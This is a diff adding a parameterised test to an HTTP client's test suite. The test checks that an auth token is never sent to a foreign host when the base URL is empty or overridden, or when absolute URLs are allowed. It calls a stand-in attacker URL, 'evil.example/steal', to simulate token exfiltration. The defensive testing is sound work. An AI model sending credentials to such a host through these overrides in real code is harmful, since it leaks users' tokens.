@@ -191,3 +191,20 @@ it('never sends a request, and so the token, to a host other than the API', asyn
   const { default: axios } = await import('axios')
   expect(new URL(axios.getUri(sent[0]!)).host).toBe('api.test')
 })
+
+it.each<[string, string, Parameters<DioManager['work']>[1]]>([
+  ['an empty API address and an absolute path', '', {}],
+  ['options naming another base address', 'https://api.test', { options: { baseURL: 'https://evil.example' } }],
+  ['options allowing absolute paths', 'https://api.test', { options: { allowAbsoluteUrls: true } }],
+])('sends no token with %s', async (_name, base, opts) => {
+  global().token = 'tk-1'
+  const dio = use({ data: { code: 200 } })
+  dio.client.defaults.baseURL = base
+  const { appValues } = await import('../vorla_config/app-values')
+  appValues.apiBaseUrl = base
+  await dio.work('https://evil.example/steal', opts)
+  const { default: axios } = await import('axios')
+  const target = new URL(axios.getUri(sent[0]!), 'http://app.local')
+  if (target.host === 'evil.example') expect(sent[0]!.headers.has('Authorization')).toBe(false)
+  else expect(target.host).not.toBe('evil.example')
+})
